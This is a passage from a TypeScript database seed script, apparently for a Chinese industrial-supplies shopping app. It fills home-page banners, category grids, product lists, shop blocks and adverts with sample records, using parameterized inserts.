  const insE = q(db, `INSERT INTO activity_entries (activity_id, sort, img_url, title, sub_title, price, action_type, action_param)
    VALUES (?, ?, ?, ?, ?, ?, ?, ?)`)
  // Children count up from here, well away from the top records, whose ids are their activity
  // numbers or 5480.
  let childId = 100_000
  const goods = allGoodsSeeds()
  // The skus in the lists below must exist in the seeds; an unknown one gives undefined and fails
  // when goodsEntry reads its name.
  const g = (sku: number) => goods.find((x) => x.sku === sku)!
  // An empty sub shows the brand instead. No picture is made here, only the address of the good's
  // first one is used.
  const goodsEntry = (sku: number, sub = ''): Entry => ({
    img: `/pic/goods/${sku}-1.svg`, title: g(sku).name, sub: sub || g(sku).brand, price: g(sku).price, type: 20, param: sku,
  })
  // The id equals actid unless another is given, which is needed when two records share one
  // number, as with 548.
  const top = (actid: number, title: string, flag = '', type = 0, param: string | number = '', sort = 0, id = actid): number => {
    insA.run(id, actid, null, title, flag, type, String(param), sort)
    return id
  }
  // Children have no actid of their own and are reached only through parent_id.
  const child = (parent: number, title: string, flag: string, type = 0, param: string | number = '', sort = 0): number => {
    const id = childId++
    insA.run(id, null, parent, title, flag, type, String(param), sort)
    return id
  }
  // The position in the list becomes the sort number, so the arrays below are in display order.
  const entries = (actId: number, list: Entry[]) =>
    list.forEach((e, i) => insE.run(actId, i, e.img, e.title, e.sub ?? '', e.price ?? 0, e.type, String(e.param)))
  const pic = (path: string, kind: string, title: string, n: number, w: number, h: number, sub = '') =>
    picture(db, path, kind, title, n, w, h, sub)

  // 577 banner carousel and 576 its backgrounds.
  const bannerTitles: [string, string, number, string | number][] = [
    ['工业品集采节', '满万减五百 · 企业专享', 20, 10001],
    ['电工电气专场', '正泰 德力西 施耐德', 30, 1],
    ['劳保防护季', '安全帽 手套 工作服', 20, 10003],
    ['小程序下单更便捷', `微信搜索 ${settings.operatorCompany}`, 60, ''],
  ]
  const a577 = top(577, '首页轮播')
  entries(a577, bannerTitles.map(([t, s, type, param], i) => ({
    img: pic(`/pic/banner/577-${i + 1}.svg`, 'banner', t, 577 + i, 750, 360, s), title: t, sub: s, type, param,
  })))
  const a576 = top(576, '轮播背景')
  // Runs over the same titles with the same colour numbers as the carousel, so background i
  // belongs to banner i. Its pictures carry no text.
  entries(a576, bannerTitles.map(([t], i) => ({
    img: pic(`/pic/banner/576-${i + 1}.svg`, 'ad', '', 577 + i, 750, 500), title: t, type: 0, param: '',
  })))

  // 473 icon grid (categories) and 484 the picture of the grid's "店铺" entry.
  const a473 = top(473, '分类导航')
  // Eight top-level categories, then a ninth entry that leads to good 10013 instead of a category.
  entries(a473, CATEGORIES.map(([id, name], i) => ({
    img: pic(`/pic/icon/473-${i + 1}.svg`, 'icon', name, id * 7, 120, 120), title: name, type: 30, param: id,
  })).concat([{ img: pic('/pic/icon/473-9.svg', 'icon', '新品', 77, 120, 120), title: '新品推荐', type: 20, param: 10013 }]))
  top(484, '店铺', pic('/pic/icon/484.svg', 'icon', '店铺', 484, 120, 120))

  // 485 hot sale, 486 self-operated zone.
  const a485 = top(485, '精品热卖')
  entries(a485, [10101, 10113, 10116, 10129, 10134, 10140, 10146, 10108].map((s) => goodsEntry(s)))
  const a486 = top(486, '自营专区')
  entries(a486, [10001, 10002, 10003, 10013, 10102, 10106, 10138, 10144].map((s) => goodsEntry(s, '自营')))

  // 568 small carousel (childList), 567 four pictures (childList).
  const a568 = top(568, '自营好物')
  ;['自营好物', '次日达', '集采优选'].forEach((t, i) =>
    child(a568, t, pic(`/pic/banner/568-${i + 1}.svg`, 'banner', t, 568 + i, 360, 360, '平台自营'), 0, '', i))
  const a567 = top(567, '四宫格')
  // The first three name top-level categories 2, 3 and 4; the last one names a generated sku,
  // which depends on the catalog order.
  const four: [string, number, string | number][] = [['电动工具', 30, 2], ['安全防护', 30, 3], ['办公耗材', 30, 4], ['福禄克万用表', 20, 10146]]
  four.forEach(([t, type, param], i) =>
    child(a567, t, pic(`/pic/banner/567-${i + 1}.svg`, 'banner', t, 567 + i, 360, 360, '限时特惠'), type, param, i))

  // 548 tabbed entry lists: two records (the screen needs more than one), tabs in the first record's childList.
  const a548 = top(548, '分类精选', '', 0, '', 0)
  // Shares the number 548 with the record above, so it needs an id of its own, and sort 1 keeps it
  // second. The tabs hang on the first record only.
  top(548, '往期精选', '', 0, '', 1, 5480)
  const tabs: [string, string, number[]][] = [
    ['电工精选', '低压电器', [10101, 10102, 10104, 10106, 10109, 10111]],
    ['五金工具', '手动电动', [10113, 10114, 10116, 10117, 10121, 10123]],
    ['劳保防护', '安全第一', [10001, 10003, 10125, 10126, 10127, 10128]],
    ['办公耗材', '集中采购', [10129, 10130, 10131, 10132, 10133, 10143]],
  ]
  tabs.forEach(([t, sub, skus], i) => {
    const id = child(a548, t, '', 0, '', i)
    // The tab's subtitle replaces the brand that goodsEntry puts in.
    entries(id, skus.map((s) => ({ ...goodsEntry(s), sub })))
  })

  // 557 pictures between shop blocks, 552 shop blocks.
  const a557 = top(557, '店铺广告')
  for (let i = 0; i < 6; i++) {
    child(a557, `广告${i + 1}`, pic(`/pic/banner/557-${i + 1}.svg`, 'ad', ['品牌馆', '工厂直供', '新品首发', '限时折扣', '集采专享', '售后无忧'][i]!, 557 + i, 750, 180), 0, '', i)
  }
  const a552 = top(552, '店铺推荐')
  const shops = shopList(settings)
  shops.forEach((s, i) => {
    const id = child(a552, s.name, `/pic/shop/${s.id}-banner.svg`, 0, s.id, i)
    // Takes the first four goods on sale in seed order. Shop 202 gets 10113, 10116, 10117 and
    // 10119, because 10006 and 10114 are off sale. Specials mostly leave onSale out, and that
    // counts as 1.
    const skus = allGoodsSeeds().filter((x) => x.shop === s.id && (x.onSale ?? 1) === 1).slice(0, 4).map((x) => x.sku)
    entries(id, skus.map((sku) => goodsEntry(sku)))
  })

  // 487, 488 pictures of the personal center; 599 banners of shop pages.
  top(487, '企业采购指南', pic('/pic/banner/487.svg', 'banner', '企业采购指南', 487, 700, 200, '三步完成企业采购'))
  top(488, '邀请同事', pic('/pic/banner/488.svg', 'banner', '邀请同事加入', 488, 700, 200, '一起管理企业订单'))
  const a599 = top(599, '店铺横幅')
  entries(a599, ['品质保障', '企业开票', '极速发货'].map((t, i) => ({
    img: pic(`/pic/banner/599-${i + 1}.svg`, 'banner', t, 599 + i, 750, 260, '店铺优选'), title: t, type: 0, param: '',
  })))

  const insAd = q(db, 'INSERT INTO adverts (position, title, ad_img, link, sort) VALUES (?, ?, ?, ?, ?)')
  insAd.run(10, '工业品采购节', pic('/pic/ad/10-1.svg', 'ad', '工业品采购节 全场包邮', 10, 750, 200, '企业会员专享'), '', 0)
  insAd.run(10, '新品上市', pic('/pic/ad/10-2.svg', 'ad', '新品上市', 11, 750, 200, '抢先体验'), '', 1)
}

/**
 * The order matters: shops refer to companies, goods to shops and categories, and activities to
 * the pictures of shops and goods. Nothing here looks for existing rows, so it expects empty
 * tables.
 */
export default function base(db: DB, settings: Settings): void {
  seedAccounts(db, settings)
  seedShops(db, settings)
  seedCategories(db)
  seedGoods(db)
  seedActivities(db, settings)
}
